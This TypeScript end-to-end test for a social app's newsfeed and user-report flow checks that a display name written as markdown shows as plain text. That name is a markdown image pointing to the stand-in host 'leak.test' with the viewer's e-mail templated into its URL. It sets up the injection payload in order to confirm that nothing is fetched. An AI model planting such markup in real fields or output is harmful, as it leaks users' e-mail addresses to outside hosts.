import { alertsOf, asPerson, baseUrl, registerPerson, signedInSessionPerTest, type Person } from './browser';
import type { Listed, Stored } from './browser';
import type { User } from '../../modules/models/records';
import { DEMO_APP_ID } from '../../jest/demoIds';

// A name that, read as markup, would draw a picture whose address carries the viewer's e-mail address.
const LEAK_HOST = 'leak.test';
const HOSTILE_NAME = `![](https://${LEAK_HOST}/{{user.email}})`;

async function hostilePoster(text: string): Promise<{ person: Person; postId: string }> {
  const person = await registerPerson('hostile');
  const user = await asPerson<Stored<User>>(person, `users/${person.user.id}`);
  await asPerson(person, `users/${person.user.id}`, { method: 'PUT', body: JSON.stringify({ ...user, displayName: HOSTILE_NAME }) });
  await asPerson(person, 'appusers', { method: 'POST', body: JSON.stringify({ app: DEMO_APP_ID, user: person.user.id, lastTOSDate: new Date().toISOString() }) });
  const post = await asPerson<{ id: string }>(person, 'posts', {
    method: 'POST',
    body: JSON.stringify({ app: DEMO_APP_ID, user: person.user.id, roles: ['PUBLIC'], text, type: 'POST' }),
  });
  return { person, postId: post.id };
}

describe('a person whose name is written as markup', () => {
  const demo = signedInSessionPerTest();

  test('is reported by the demo user: the dialog shows the name as typed and nothing is fetched for it', async () => {
    const { page } = demo.session;
    const acknowledge = alertsOf(page);
    const hosts: string[] = [];
    page.on('request', (request) => hosts.push(new URL(request.url()).hostname));
    const text = `Look at my name ${Date.now()}`;
    const { person, postId } = await hostilePoster(text);

    await page.goto(baseUrl());
    await page.getByText('Newsfeed', { exact: true }).last().click();
    const card = page.getByTestId(`post-${postId}`);
    await card.getByText(text).waitFor();
    await card.getByText(HOSTILE_NAME, { exact: true }).waitFor();
    await card.getByRole('button').first().click();
    // The profile is drawn before the dialog opens over it, so the screen is looked at without a dialog half slid in.
    const reportButton = page.getByLabel('Report user. Button', { exact: true }).filter({ visible: true });
    await reportButton.waitFor();
    await reportButton.click();
    await page.getByText(`Report ${HOSTILE_NAME}`, { exact: true }).waitFor();
    await page.getByLabel('Reason for report', { exact: true }).fill('Odd name');
    await page.getByLabel('Confirm. Button', { exact: true }).filter({ visible: true }).click();
    await acknowledge('The user has been reported to a moderator for review.');

    const reports = await demo.read<Listed<{ object: string; message: string }>>(`userreports?object=${person.user.id}`);
    expect(reports.items.map(({ object, message }) => ({ object, message }))).toEqual([{ object: person.user.id, message: 'Odd name' }]);
    expect(hosts.filter((host) => host.endsWith(LEAK_HOST))).toEqual([]);
    expect(await page.locator(`img[src*="${LEAK_HOST}"]`).count()).toBe(0);
  });
});
